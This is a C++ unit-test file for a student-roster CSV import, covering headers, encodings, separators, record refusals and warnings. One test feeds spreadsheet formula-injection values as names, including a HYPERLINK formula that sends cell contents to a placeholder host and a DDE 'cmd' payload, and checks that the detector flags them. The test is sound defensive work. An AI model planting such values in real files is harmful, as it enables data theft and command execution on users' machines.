// The import's record checks, driven record by record without the program.

#include "output.h"
#include "records.h"

#include <QStringEncoder>
#include <QStringList>
#include <gtest/gtest.h>

namespace {

using admin::RecordChecks;

csv::Record record(int line, std::vector<QByteArray> fields, QString error = {})
{
    csv::Record r;
    r.line = line;
    r.fields = std::move(fields);
    r.error = std::move(error);
    return r;
}

// Accepted and refused headers, with the full wording. Missing columns are named in the fixed
// order 姓名, 学生证号, 等级, whatever the file's order, then come the other columns and a hint about the
// separator or the encoding. A change to the wording or to the order of these parts has to be made
// here too.
TEST(RecordChecks, Header)
{
    // `encoding` comes last and has a default, so a row spells it out only when the header is read
    // as something other than UTF-8.
    struct Case
    {
        std::vector<QByteArray> fields;
        QString error;   // a malformed header line
        QString refusal; // null: accepted
        const char *encoding = "utf-8";
    };
    QStringEncoder gbk("GBK");
    // The type is written out because encode() returns a lazy proxy; converting it to QByteArray
    // is what produces the bytes. With auto, no encoding would happen here.
    const QByteArray gbkName = gbk.encode(QStringLiteral("姓名"));
    // The UTF-8 byte-order mark. Read as GB18030 its three bytes pair up with what follows: EF BB
    // is 锘 and BF with the n of "name" (6E) is 縩, which is why the last case expects the column
    // "锘縩ame".
    const QByteArray bom = "\xEF\xBB\xBF";
    // The garbled names in the expected texts are UTF-8 bytes read two at a time: 姓名 is six bytes
    // and becomes the three characters 濮撳悕. They must stay exactly as they are. The row with a
    // parser error expects the bare sentence, since the columns of a malformed line are not judged
    // one by one.
    const std::vector<Case> cases = {
        {{"姓名", "学生证号", "等级"}, {}, {}},
        {{"等级", " 姓名 ", "学生证号"}, {}, {}},   // any order, blanks around a name
        {{"name", "学生证号", "等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名 (\"name\": did you mean 姓名?); "
                        "other columns: \"name\"")},
        {{"姓名", "姓名", "学生证号", "等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; repeated: \"姓名\"")},
        // Other columns are ignored; a near name for one that is missing is pointed out.
        {{"班级", "姓名", "学生证号", "等级", "备注"}, {}, {}},
        {{"姓 名", "学号", "等级", "班级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名 (\"姓 名\": did you mean 姓名?), "
                        "学生证号 (\"学号\": did you mean 学生证号?); other columns: \"姓 名\", \"学号\", \"班级\"")},
        {{"姓名;学生证号;等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名, 学生证号, 等级; other columns: "
                        "\"姓名;学生证号;等级\"; it reads as one column: separate the columns with commas, semicolons, tabs or "
                        "full-width commas")},
        {{"姓名", "学生证号"}, {}, QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 等级")},
        {{"姓名", "学生证号", "等级"}, QStringLiteral("text after a quoted field"),
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级")},
        // Read in an encoding it is not in, the header says which it looks like.
        {{gbkName, gbk.encode(QStringLiteral("学生证号")), gbk.encode(QStringLiteral("等级"))}, {}, {}, "gbk"},
        {{gbkName, "学生证号", "等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名; the file is not UTF-8 text: "
                        "try --encoding gb18030")},
        {{"姓名", "学生证号", "等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名, 学生证号, 等级; other columns: "
                        "\"濮撳悕\", \"瀛︾敓璇佸彿\", \"绛夌骇\"; the file looks like UTF-8 text: use --encoding utf-8"), "gbk"},
        {{bom + "name", "学生证号", "等级"}, {},
         QStringLiteral("the header must name the columns 姓名, 学生证号 and 等级; missing: 姓名, 学生证号, 等级; other columns: "
                        "\"锘縩ame\", \"瀛︾敓璇佸彿\", \"绛夌骇\"; the file starts with a UTF-8 byte-order mark: use --encoding utf-8"), "gb18030"},
    };
    for (const Case &c : cases) {
        // The refusal identifies the failing row; for accepted rows the trace is empty.
        SCOPED_TRACE(c.refusal.toStdString());
        // A new object for each row, since header() leaves the column positions behind for the
        // records that follow.
        RecordChecks checks(QString::fromLatin1(c.encoding));
        // QString's == holds a null and an empty string equal, so for accepted rows this shows
        // only that there is no text. The isNull() assertion below pins the null itself.
        EXPECT_EQ(checks.header(record(1, c.fields, c.error)), c.refusal);
    }
    // Extra columns must not shift the ones that count: here the name is field 1, the number field
    // 2 and the level field 3, so the record below has to give 张三 and not 三班.
    RecordChecks checks(QStringLiteral("utf-8"));
    ASSERT_TRUE(checks.header(record(1, {"班级", "姓名", "学生证号", "等级", "备注"})).isNull());
    // Ignored columns are reported in the header's order and already in quotes, ready to be
    // printed.
    EXPECT_EQ(checks.ignoredColumns(), (QStringList{QStringLiteral("\"班级\""), QStringLiteral("\"备注\"")}));
    // The last field is empty, but it belongs to the ignored 备注 and so leads to no refusal; the
    // record still has the five fields the header promises.
    csv::Record withClass = record(2, {"三班", "张三", "20230001", "3", ""});
    const RecordChecks::Verdict v = checks.check(withClass);
    EXPECT_TRUE(v.accepted()) << v.refusal.toStdString();
    EXPECT_EQ(v.user.name, QStringLiteral("张三").toUtf8());
    EXPECT_EQ(v.user.number, "20230001");
}

// The names a roster's header gives a column, and the column each was meant to be.
TEST(RecordChecks, LikelyColumns)
{
    // A null second member means no guess is made. "password" stands for the student number
    // because that is what a student types in the password box. Blanks inside a name, letter case
    // and full-width letters do not hide the match, but an unrelated column such as 班级 must stay
    // unmatched, or a header refusal would suggest a wrong name for it.
    const std::vector<std::pair<QString, QString>> cases = {
        {QStringLiteral("学号"), QStringLiteral("学生证号")},
        {QStringLiteral("姓 名"), QStringLiteral("姓名")},
        {QStringLiteral("姓\u3000名"), QStringLiteral("姓名")},   // an ideographic space
        {QStringLiteral("学生证"), QStringLiteral("学生证号")},
        {QStringLiteral("学生证号码"), QStringLiteral("学生证号")},
        {QStringLiteral("级别"), QStringLiteral("等级")},
        {QStringLiteral("Name"), QStringLiteral("姓名")},
        {QStringLiteral("\uFF2E\uFF41\uFF4D\uFF45"), QStringLiteral("姓名")},   // full-width letters
        {QStringLiteral("password"), QStringLiteral("学生证号")},
        {QStringLiteral("班级"), QString()},
        {QStringLiteral("备注"), QString()},
        {QString(), QString()},
    };
    for (const auto &[name, column] : cases) {
        SCOPED_TRACE(name.toStdString());
        EXPECT_EQ(admin::likelyColumn(name), column);
    }
}

// The separator, from the header: named for the output, and splitting the records as the file
// means them, in UTF-8 and in GB18030.
TEST(RecordChecks, SeparatorFromTheHeader)
{
    QStringEncoder gb18030("GB18030");
    // `name` is the wording shown to the user, and `second` is the proof that the dialect found
    // really splits the data that way. `second` holds raw bytes in the file's encoding, since
    // parsing comes before decoding.
    struct Case
    {
        const char *label;
        QByteArray data;
        const char *encoding;
        QString name;
        std::vector<QByteArray> second;   // the fields of the record after the header
    };
    // One text encoded twice: the full-width comma is the three bytes EF BC 8C in UTF-8 and the
    // two bytes A3 AC in GB18030, so the separator's bytes depend on the encoding passed in.
    const QString fullWidth = QStringLiteral("姓名\uFF0C学生证号\uFF0C等级\n张三\uFF0C20230001\uFF0C3\n");
    // The choice rests on the header line, not on the records: semicolons in a name of a comma
    // file do not count, and a comma in a field of a tab file stays in it. Near names such as 学号
    // are enough to recognise a separator. With no known name the fallback is commas, so "1|2|3"
    // stays one field.
    const std::vector<Case> cases = {
        {"comma", "姓名,学生证号,等级\n张三,1,3\n", "utf-8", QStringLiteral("commas"), {"张三", "1", "3"}},
        {"semicolon", "姓名;学生证号;等级\n\"a;b\";1;3\n", "utf-8", QStringLiteral("semicolons"), {"a;b", "1", "3"}},
        {"tab", "等级\t姓名\t学生证号\n3\ta,b\t1\n", "utf-8", QStringLiteral("tabs"), {"3", "a,b", "1"}},
        {"full-width comma, UTF-8", fullWidth.toUtf8(), "utf-8", QStringLiteral("full-width commas (\uFF0C)"),
         {QStringLiteral("张三").toUtf8(), "20230001", "3"}},
        {"full-width comma, GB18030", gb18030.encode(fullWidth), "gb18030", QStringLiteral("full-width commas (\uFF0C)"),
         {gb18030.encode(QStringLiteral("张三")), "20230001", "3"}},
        {"semicolons inside names of a comma file", "姓名,学生证号,等级\na;b,1,3\n", "utf-8", QStringLiteral("commas"),
         {"a;b", "1", "3"}},
        {"a near name", "姓 名;学号;等级\na;1;3\n", "utf-8", QStringLiteral("semicolons"), {"a", "1", "3"}},
        {"no name at all", "a|b|c\n1|2|3\n", "utf-8", QStringLiteral("commas"), {"1|2|3"}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        const admin::Separator s = admin::recogniseSeparator(c.data, QString::fromLatin1(c.encoding));
        EXPECT_EQ(s.name, c.name);
        // The dialect goes straight from recognition to the parser, so a right name with a wrong
        // dialect still fails below.
        const auto records = csv::parse(c.data, s.dialect);
        // This has to stop the test, since records[1] is read next. It also shows that the line
        // break at the end of the data makes no third, empty record.
        ASSERT_EQ(records.size(), 2u);
        EXPECT_EQ(records[1].fields, c.second);
    }
}

// A roster as it arrives: UTF-16 with its byte-order mark becomes UTF-8; a spreadsheet's own
// format and other files that are not text are refused, with how to save them as CSV.
TEST(RecordChecks, RostersAsTheyArrive)
{
    // 䶮 is in GB18030 but not in GBK, so the case marked "gbk" comes back intact only if the
    // roster is read as GB18030.
    const QString text = QStringLiteral("姓名,学生证号,等级\n刘䶮,1,1\n");
    // By default these encoders write no byte-order mark. The cases that need one put it in front
    // themselves, and the last case relies on its absence.
    QStringEncoder le(QStringEncoder::Utf16LE), be(QStringEncoder::Utf16BE);
    // `readAs` picks the branch in the loop: with a value the data must decode back to `text`, and
    // null expects a refusal with a hint.
    struct Case
    {
        const char *label;
        QByteArray bytes;
        const char *encoding;
        QString readAs;      // null: refused
        QString refusal;
    };
    // The two spreadsheet signatures give their length, 8 and 10, because a plain C string would
    // end at the first NUL. In the UTF-16 case without a mark, the commas and digits supply the
    // NUL bytes that give it away: a comma is 2C 00 in little-endian order. A byte-order mark
    // outranks the encoding asked for, as the UTF-16BE row with "gbk" shows.
    const std::vector<Case> cases = {
        {"UTF-8", text.toUtf8(), "utf-8", QStringLiteral("UTF-8"), {}},
        {"UTF-8 with a byte-order mark", "\xEF\xBB\xBF" + text.toUtf8(), "utf-8", QStringLiteral("UTF-8, with a byte-order mark"), {}},
        {"UTF-16LE", "\xFF\xFE" + QByteArray(le.encode(text)), "utf-8", QStringLiteral("UTF-16LE, by its byte-order mark"), {}},
        {"UTF-16BE, whatever --encoding says", "\xFE\xFF" + QByteArray(be.encode(text)), "gbk",
         QStringLiteral("UTF-16BE, by its byte-order mark"), {}},
        {"GBK", QStringEncoder("GB18030").encode(text), "gbk", QStringLiteral("GB18030, the superset of GBK"), {}},
        {"xlsx", QByteArray("PK\x03\x04\x14\x00\x06\x00", 8) + "[Content_Types].xml", "utf-8", {},
         QStringLiteral("it is a spreadsheet in its own format (a zip archive, as .xlsx and .ods files are), not CSV text")},
        {"xls", QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1\x00\x00", 10), "gb18030", {},
         QStringLiteral("it is a spreadsheet in its own format (an .xls file), not CSV text")},
        {"UTF-16 without a byte-order mark", QByteArray(le.encode(text)), "utf-8", {},
         QStringLiteral("it is not text (it holds NUL bytes): a spreadsheet or other program's own format, or text in "
                        "UTF-16 without a byte-order mark")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        const admin::Roster r = admin::readRoster(c.bytes, QString::fromLatin1(c.encoding));
        // Compared for accepted rosters too, where the refusal must be empty.
        EXPECT_EQ(r.refusal, c.refusal);
        if (c.readAs.isNull()) {
            // Only the start of the hint is fixed here, so the advice after it can be reworded
            // without touching this test. A refused roster has no text to compare, hence the
            // continue.
            EXPECT_TRUE(r.hint.startsWith(QStringLiteral("save it as CSV: "))) << r.hint.toStdString();
            continue;
        }
        EXPECT_EQ(r.readAs, c.readAs);
        // A roster's data is in one of two encodings after reading: UTF-16 has become UTF-8, and
        // GBK is labelled GB18030. Qt's decoder drops a leading byte-order mark by default, so the
        // comparison holds whether or not the mark is still in the data.
        QStringDecoder decoder(r.encoding == u"utf-8" ? "UTF-8" : "GB18030");
        EXPECT_EQ(QString(decoder.decode(r.data)), text);
    }
}

TEST(RecordChecks, Records)
{
    RecordChecks checks(QStringLiteral("utf-8"));
    // The order differs from the usual one on purpose of the rows below: their fields read number,
    // level, name.
    ASSERT_TRUE(checks.header(record(1, {"学生证号", "等级", "姓名"})).isNull());
    struct Case
    {
        // `in` carries its own line number, which must come back in the verdict and in the
        // warnings.
        csv::Record in;
        QString refusal;            // null: accepted as `name`, `number`, `level`
        QByteArray name, number;
        qint32 level;
    };
    const std::vector<Case> cases = {
        {record(2, {"20230001", "3", "张三"}), {}, "张三", "20230001", 3},
        {record(3, {"", "-1", "carol"}), {}, "carol", "", -1},
        {record(4, {"1", "1"}), QStringLiteral("missing field (expected 3 fields, found 2)"), {}, {}, 0},
        {record(5, {"1", "1", "x", "y"}), QStringLiteral("too many fields (expected 3 fields, found 4)"), {}, {}, 0},
        {record(6, {"1", "1", "a\"b"}, QStringLiteral("a quote inside a field that is not quoted")),
         QStringLiteral("a quote inside a field that is not quoted"), {}, {}, 0},
        {record(7, {"1", "1", "\xff\xfe"}), QStringLiteral("invalid text in the chosen encoding (utf-8)"), {}, {}, 0},
        {record(8, {QByteArray("a\0b", 3), "1", "nul"}), QStringLiteral("invalid text in the chosen encoding (utf-8)"), {}, {}, 0},
        {record(9, {"1", "1", ""}), QStringLiteral("empty name"), {}, {}, 0},
        {record(10, {"1", "2147483648", "big"}), QStringLiteral("level \"2147483648\" is not a 32-bit integer"), {}, {}, 0},
        {record(11, {"2", "2", "张三"}), QStringLiteral("name \"张三\" appears twice in the file (first on line 2)"), {}, {}, 0},
        // A refused record leaves its name free for a later one.
        {record(12, {"1", "1", "big"}), {}, "big", "1", 1},
        {record(13, {"123456789", "-1", " blank"}), {}, " blank", "123456789", -1},
    };
    // Copied, unlike in the other loops, so that check() gets a record it may modify while the
    // table stays const.
    for (Case c : cases) {
        SCOPED_TRACE(c.in.line);
        const RecordChecks::Verdict v = checks.check(c.in);
        EXPECT_EQ(v.refusal, c.refusal);
        // The user's fields are compared for accepted records alone; after a refusal nothing here
        // relies on them.
        if (c.refusal.isNull()) {
            EXPECT_EQ(v.user.line, c.in.line);
            EXPECT_EQ(v.user.name, c.name);
            EXPECT_EQ(v.user.number, c.number);
            EXPECT_EQ(v.user.level, c.level);
        }
    }
    // The accepted records' surprises, by line.
    EXPECT_EQ(checks.warnings().lines(), (QStringList{
        QStringLiteral("1 record(s) with an empty student number log in with an empty password: line 3"),
        QStringLiteral("1 record(s) with a student number longer than 8 characters can never log in: line 13"),
        QStringLiteral("2 record(s) with level -1 are always refused: line 3, line 13"),
        QStringLiteral("1 record(s) with blanks at the start or end of the name or student number must be typed with them: line 13"),
    }));
}

// Feeds the warnings directly, without RecordChecks, so that it can include records RecordChecks
// would refuse, such as one whose number is not text or whose level is not an integer.
TEST(RecordWarnings, CountedAndNamed)
{
    using admin::RecordWarnings;
    // No value in `number` means the bytes do not read as text, and none in `level` that it does
    // not read as a 32-bit integer. An empty number is a value and has a warning of its own.
    struct Case
    {
        QByteArray name;
        std::optional<QByteArray> number;
        std::optional<qint32> level;
    };
    // Length is counted in UTF-16 units, not bytes: the eight characters of 宽 take 24 bytes and
    // are not too long, four astral characters make 8 units and pass, and the x in astral5 makes
    // 9. A record can earn several warnings: "wide" is both too long and impossible to type.
    const std::vector<Case> cases = {
        {"ok", "12345678", 1},            // eight characters is the most that can be typed
        {"empty", "", 1},
        {"long", "123456789", 2},
        {"宽", "一二三四五六七八", 1},    // eight characters, 24 bytes
        {"wide", "一二三四五六七八九", 1},
        {"astral", "\xF0\x9F\x98\x80\xF0\x9F\x98\x80\xF0\x9F\x98\x80\xF0\x9F\x98\x80", 1},   // 8 UTF-16 units
        {"astral5", "\xF0\x9F\x98\x80\xF0\x9F\x98\x80\xF0\x9F\x98\x80\xF0\x9F\x98\x80x", 1},
        {"m1", "a", -1},
        {"m2", "b", -1},
        {"m3", "c", -1},
        {"m4", "d", -1},
        {"m5", "e", -1},
        {"m6", "f", -1},
        {" lead", "a", 1},
        {"trail\t", "a", 1},
        {"全角\xE3\x80\x80", "a", 1},      // an ideographic space at the end
        {"\xC2\xA0nbsp", "a", 1},
        {"number", " 1", 1},
        {"inner blank", "a b", 1},
        {"bin", std::nullopt, std::nullopt},
    };
    RecordWarnings w;
    // The conditional names its optional type because a QByteArray and nullopt have no common
    // type. The view points into the table, which outlives the call. The last argument is a
    // callable that gives the record's label: its name here, "line N" in a roster's warnings.
    for (const Case &c : cases)
        w.noteRecord(c.name, c.number ? std::optional<QByteArrayView>(*c.number) : std::nullopt, c.level,
                     [&] { return QString::fromUtf8(c.name); });
    // The lines come in a fixed order by kind, not in the order of the records. A kind names its
    // first five records and counts the rest, so m6 becomes "and 1 more". The two spaces before
    // "lead" are the separator's and the name's own.
    EXPECT_EQ(w.lines(), (QStringList{
        QStringLiteral("1 record(s) with an empty student number log in with an empty password: empty"),
        QStringLiteral("3 record(s) with a student number longer than 8 characters can never log in: long, wide, astral5"),
        QStringLiteral("1 record(s) with a student number that does not read as text are always refused: bin"),
        QStringLiteral("1 record(s) with a level that does not read as a 32-bit integer are always refused: bin"),
        QStringLiteral("6 record(s) with level -1 are always refused: m1, m2, m3, m4, m5 and 1 more"),
        QStringLiteral("5 record(s) with blanks at the start or end of the name or student number must be typed with them:"
                       "  lead, trail\t, 全角\u3000, \u00A0nbsp, number"),
        QStringLiteral("4 record(s) with a student number that cannot be typed in the password box, which takes printable "
                       "ASCII only (the input method is off there), can never log in: 宽 (characters other than printable "
                       "ASCII), wide (characters other than printable ASCII), astral (characters other than printable ASCII), "
                       "astral5 (characters other than printable ASCII)"),
    }));
}

// The blanks at either end are read from the bytes in place: a character is a blank only when
// its bytes are one whole character in its shortest form, as Qt's decoding reads them.
TEST(RecordWarnings, EdgeBlanksFromTheBytes)
{
    // Some literals are split before the "a" because it is a hex digit: "\x0Ba" would be read as
    // one longer escape. C0 A0 carries the value of a space in two bytes where one is enough, and
    // ED A0 80 would be the surrogate U+D800; neither is valid UTF-8, so neither counts as a
    // blank.
    const std::vector<std::pair<QByteArray, bool>> cases = {
        {"\xE3\x80\x80", true},              // an ideographic space alone: first and last
        {"a\xE2\x80\xA8", true},             // a line separator at the end
        {"\x0B" "a", true},                    // a vertical tab at the start
        {"\xC0\xA0" "a", false},              // an over-long form of the space is no space
        {"a\xE3\x80", false},                 // an ideographic space cut short
        {"\x80 a", false},                     // a continuation byte alone at the start
        {"a \x80", true},                      // ... and at the end: the space before it counts
        {"\xF0\x9F\x98\x80", false},        // four bytes, no blank
        {"\xED\xA0\x80" "a", false},         // a surrogate's bytes
        {"a", false},
        {"", false},
    };
    // The text is shown in hex on failure, since many of these bytes would not print.
    for (const auto &[text, blank] : cases)
        EXPECT_EQ(admin::RecordWarnings::hasEdgeBlank(text), blank) << text.toHex().constData();
}

// What the gate cannot match, said of a roster before it is imported: each untypeable student
// number, formula cell and look-alike name, and a level a person would not see as wrong, with
// what was found in it. Each case is a roster of its own after the header; `table` holds the
// names already in the table beside it.
TEST(RecordChecks, WhatTheGateCannotMatch)
{
    // `table` and `before` come last with defaults, so most rows stop after `says`. What a roster
    // says is `before` followed by `says`, in that order.
    struct Case
    {
        const char *label;
        std::vector<std::vector<QByteArray>> rows;   // name, number, level; from line 2 on
        QString says;                                // the last warning or refusal, or null: none
        std::vector<QString> table = {};
        QStringList before = {};                     // what is said before it
    };
    // The messages with the fixed count of 1 and %1 for what was found, so that a row spells out
    // just the reason. The line is fixed as 2 because the rows using this have a single record.
    const QString untypeable = QStringLiteral("1 record(s) with a student number that cannot be typed in the password box, "
                                              "which takes printable ASCII only (the input method is off there), can never "
                                              "log in: line 2 (%1)");
    const QString formula = QStringLiteral("1 record(s) with a name or student number that a spreadsheet runs as a formula "
                                           "(it starts with =, +, -, @, a tab or a carriage return) are run so when a "
                                           "spreadsheet opens the roster or an export: line 2 (%1)");
    const QString alike = QStringLiteral("1 record(s) whose name looks like another name and is not the same to the login "
                                         "gate, which compares names character for character: a student who types one "
                                         "finds only that record: %1");
    const QString blanks = QStringLiteral("1 record(s) with blanks at the start or end of the name or student number must "
                                          "be typed with them: line %1");
    const auto pair = [&](const char *a, const char *b, const char *how, QStringList before = {}) {
        return Case{how, {{a, "1", "1"}, {b, "2", "1"}},
                    alike.arg(QStringLiteral("line 3 %1 (like line 2 %2: %3)")
                                  .arg(admin::printable(QString::fromUtf8(b)), admin::printable(QString::fromUtf8(a)),
                                       QString::fromUtf8(how))),
                    {}, before};
    };
    // Scientific notation needs a point or a sign to be recognised, so 2.025E7 is reported while
    // 1E5 and 12E45678 pass as ordinary text. Several reasons are listed in a fixed order, not as
    // they occur: "２\n1" gives the line break first. A level gets a "write" suggestion when an
    // integer can be read from it, so 3.0 suggests 3 and 3.5 suggests nothing. An exact duplicate
    // is a refusal, not a look-alike.
    const std::vector<Case> cases = {
        {"full-width digits", {{"a", "２０２５０００５", "1"}}, untypeable.arg(u"full-width digits")},
        {"a line break", {{"a", "2025\n005", "1"}}, untypeable.arg(u"a line break")},
        {"a carriage return", {{"a", "2025\r005", "1"}}, untypeable.arg(u"a line break")},
        {"Excel's scientific notation", {{"a", "2.02E+07", "1"}}, untypeable.arg(u"scientific notation: the spreadsheet changed the number")},
        {"Calc's scientific notation", {{"a", "2.025E7", "1"}}, untypeable.arg(u"scientific notation: the spreadsheet changed the number")},
        {"a tab", {{"a", "12\t34", "1"}}, untypeable.arg(u"a tab")},
        {"full-width letters", {{"a", "ＡＢ12", "1"}}, untypeable.arg(u"full-width characters")},
        {"Chinese", {{"a", "密码1", "1"}}, untypeable.arg(u"characters other than printable ASCII")},
        {"a zero-width space", {{"a", "12\u200B34", "1"}}, untypeable.arg(u"an invisible character")},
        {"a control character", {{"a", "12\x07", "1"}}, untypeable.arg(u"a control character")},
        {"two at once", {{"a", "２\n1", "1"}}, untypeable.arg(u"a line break, full-width digits")},
        {"letters and a dash", {{"a", "A-7", "1"}}, {}},
        {"an E that is a letter", {{"a", "12E45678", "1"}}, {}},
        {"an E with no point or sign", {{"a", "1E5", "1"}}, {}},
        {"HYPERLINK", {{"=HYPERLINK(\"http://x.test/?\"&B3&B4,\"点我\")", "1", "1"}}, formula.arg(u"the name")},
        {"DDE", {{"+cmd|' /C calc'!A0", "1", "1"}}, formula.arg(u"the name")},
        {"at", {{"@SUM(A1:A9)", "1", "1"}}, formula.arg(u"the name")},
        {"minus", {{"-2+3", "1", "1"}}, formula.arg(u"the name")},
        {"a number", {{"a", "=1+2", "1"}}, formula.arg(u"the student number")},
        {"both", {{"=a", "=1", "1"}}, formula.arg(u"the name and the student number")},
        {"a carriage return first", {{"\rab", "1", "1"}}, formula.arg(u"the name"), {}, {blanks.arg(2)}},
        {"an equals sign inside", {{"a=b", "1", "1"}}, {}},
        pair("张三\u200B", "张三", "invisible characters (zero-width spaces and the like)"),
        pair("ab", "a\u00ADb", "invisible characters (zero-width spaces and the like)"),
        pair("bo\uFEFFm", "bom", "invisible characters (zero-width spaces and the like)"),
        pair("x\u2060y", "xy", "invisible characters (zero-width spaces and the like)"),
        pair("王 小明", "王\u3000小明", "blanks of another kind (a full-width or no-break blank against an ASCII one)"),
        pair("王 小明", "王\t小明", "a tab where the other has a blank"),
        pair("Lee Ann", "LeeAnn", "blanks"),
        pair(" pad", "pad", "blanks at the start or end", {blanks.arg(2)}),
        pair("Jos\u00E9", "Jose\u0301", "the same letters, one written with a combining accent"),
        pair("alice", "Alice", "letter case"),
        pair("\uFF21lice", "alice", "letter case, full-width against half-width characters"),
        pair("ＬＥＥ", "lee", "letter case, full-width against half-width characters"),
        {"two names", {{"张三", "1", "1"}, {"张四", "2", "1"}}, {}},
        {"the same name twice", {{"张三", "1", "1"}, {"张三", "2", "1"}},
         QStringLiteral("name \"张三\" appears twice in the file (first on line 2)")},
        {"the same name twice after a look-alike", {{"张三", "1", "1"}, {"张三 ", "2", "1"}, {"张三 ", "3", "1"}},
         alike.arg(u"line 3 \"张三 \" (like line 2 \"张三\": blanks at the start or end)"), {},
         {QStringLiteral("name \"张三 \" appears twice in the file (first on line 3)"),
          QStringLiteral("1 record(s) with blanks at the start or end of the name or student number must be typed with them: line 3")}},
        {"a name and a longer one", {{"ann", "1", "1"}, {"anne", "2", "1"}}, {}},
        {"a name of the table", {{"alice", "1", "1"}}, alike.arg(u"line 2 \"alice\" (like \"Alice\" of the table: letter case)"),
         {QStringLiteral("Alice")}},
        {"a name of the table the file holds too", {{"alice", "1", "1"}, {"Alice", "1", "1"}},
         alike.arg(u"line 3 \"Alice\" (like line 2 \"alice\": letter case)"), {QStringLiteral("Alice")}},
        {"the same name as the table's", {{"Alice", "1", "1"}}, {}, {QStringLiteral("Alice")}},
        {"full-width level", {{"a", "1", "３"}}, QStringLiteral("level \"３\" is not a 32-bit integer: it has full-width digits (write 3)")},
        {"3.0", {{"a", "1", "3.0"}}, QStringLiteral("level \"3.0\" is not a 32-bit integer: it has a decimal point (write 3)")},
        {"a blank", {{"a", "1", " 2"}}, QStringLiteral("level \" 2\" is not a 32-bit integer: it has blanks at the start or end (write 2)")},
        {"all three", {{"a", "1", "－３.０ "}},
         QStringLiteral("level \"－３.０ \" is not a 32-bit integer: it has full-width digits, blanks at the start or end, a "
                        "decimal point (write -3)")},
        {"3.5", {{"a", "1", "3.5"}}, QStringLiteral("level \"3.5\" is not a 32-bit integer: it has a decimal point")},
        {"a word", {{"a", "1", "abc"}}, QStringLiteral("level \"abc\" is not a 32-bit integer")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        // Names and warnings pile up in the object, so a shared one would let one roster's names
        // match another's.
        RecordChecks checks(QStringLiteral("utf-8"));
        ASSERT_TRUE(checks.header(record(1, {"姓名", "学生证号", "等级"})).isNull());
        // The table's names go in after the header and before the first record.
        for (const QString &name : c.table)
            checks.tableName(name);
        QStringList said;
        int line = 2;
        for (const std::vector<QByteArray> &fields : c.rows) {
            csv::Record r = record(line++, fields);
            // Refusals are collected while the records run and warnings after them, which is why a
            // duplicate's refusal stands first in `before`.
            if (const RecordChecks::Verdict v = checks.check(r); !v.accepted())
                said << v.refusal;
        }
        checks.finishNames();
        said << checks.warnings().lines();
        EXPECT_EQ(said, c.says.isNull() ? c.before : c.before + QStringList{c.says}) << said.join(u'\n').toStdString();
    }
}

// The fold that look-alike names share, from UTF-8: a name of printable ASCII or Chinese
// characters is its own key or a copy of it made lower case without blanks, as the full fold
// makes it.
TEST(RecordChecks, LookAlikeKeys)
{
    // Compares the key made from UTF-8 with the full fold, for plain ASCII and Chinese names and
    // for ones that need more: full-width letters, a combining accent, an invisible character, a
    // title-case digraph and a ligature. If the two differed, a look-alike would be missed or
    // invented depending on how its name was written.
    for (const char *name : {"user1", "User 1", "张三", "张三 Li", "Ａlice", "Jose\u0301", "王\u3000小明", "a\u200Bb", "ǅ", "ﬁle"}) {
        SCOPED_TRACE(name);
        const QByteArray utf8(name);
        EXPECT_EQ(admin::lookAlikeKey(utf8), admin::foldName(QString::fromUtf8(utf8)).toUtf8());
    }
    // Fixed results as well, since the loop would pass if both functions were wrong in the same
    // way.
    EXPECT_EQ(admin::lookAlikeKey("Ａlice"), "alice");
    EXPECT_EQ(admin::lookAlikeKey("ﬁle"), "file");
    // Has no capitals and no blanks, so it is its own key.
    const QByteArray own = "张三user1";
    // For two const char pointers EXPECT_EQ compares addresses, not text. constData() is needed
    // because data() on a non-const QByteArray would detach and give a different address.
    EXPECT_EQ(admin::lookAlikeKey(own).constData(), own.constData());   // shared, not copied
}

// The header and the records arrive as GBK bytes, and the accepted user must hold UTF-8, the form
// the rest of the import compares names in.
TEST(RecordChecks, OtherEncodingsBecomeUtf8)
{
    QStringEncoder gbk("GBK");
    RecordChecks checks(QStringLiteral("gbk"));
    ASSERT_TRUE(checks.header(record(1, {gbk.encode(QStringLiteral("姓名")), gbk.encode(QStringLiteral("学生证号")),
                                         gbk.encode(QStringLiteral("等级"))}))
                    .isNull());
    // The number and level stay plain literals because ASCII has the same bytes in GBK and UTF-8.
    csv::Record ok = record(2, {gbk.encode(QStringLiteral("王小明")), "20230103", "1"});
    const RecordChecks::Verdict v = checks.check(ok);
    EXPECT_TRUE(v.accepted()) << v.refusal.toStdString();
    EXPECT_EQ(v.user.name, QStringLiteral("王小明").toUtf8());
    csv::Record bad = record(3, {"\x81", "1", "1"});   // a lead byte with nothing after it
    // The message names gb18030 although "gbk" was asked for, because that is the encoding the
    // bytes are really read in.
    EXPECT_EQ(checks.check(bad).refusal, QStringLiteral("invalid text in the chosen encoding (gb18030)"));
    // GBK is read as GB18030: a character that only GB18030 has is that character, not one of
    // the private use area.
    csv::Record rare = record(4, {QStringEncoder("GB18030").encode(QStringLiteral("刘䶮")), "7", "1"});
    const RecordChecks::Verdict r = checks.check(rare);
    ASSERT_TRUE(r.accepted()) << r.refusal.toStdString();
    // Written as a code point so that the expected character is beyond doubt: a private use
    // character can look the same on screen.
    EXPECT_EQ(r.user.name, QStringLiteral("刘\u4DAE").toUtf8());
}

} // namespace
